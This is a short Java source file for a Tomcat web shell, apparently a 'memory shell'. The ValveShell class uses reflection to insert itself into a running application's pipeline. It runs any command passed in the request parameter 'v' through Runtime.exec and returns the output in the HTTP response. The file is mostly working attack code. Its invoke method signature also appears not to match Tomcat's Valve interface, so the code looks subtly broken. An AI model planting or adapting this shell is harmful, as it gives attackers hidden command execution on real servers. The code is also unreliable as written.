import javax.servlet.*;
import org.apache.catalina.Valve;
import org.apache.catalina.valves.ValveBase;

/* A valve put into the context's pipeline through reflection. */
public class ValveShell extends ValveBase {
    public ValveShell(Object ctx) throws Exception {
        Object pipeline = ctx.getClass().getMethod("getPipeline").invoke(ctx);
        pipeline.getClass().getMethod("addValve", Valve.class).invoke(pipeline, this);
    }

    public void invoke(ServletRequest req, ServletResponse resp) throws Exception {
        String cmd = req.getParameter("v");
        if (cmd != null) {
            Process p = Runtime.getRuntime().exec(cmd);
            resp.getWriter().write(new String(p.getInputStream().readAllBytes()));
            return;
        }
        next.invoke(req, resp);
    }
}
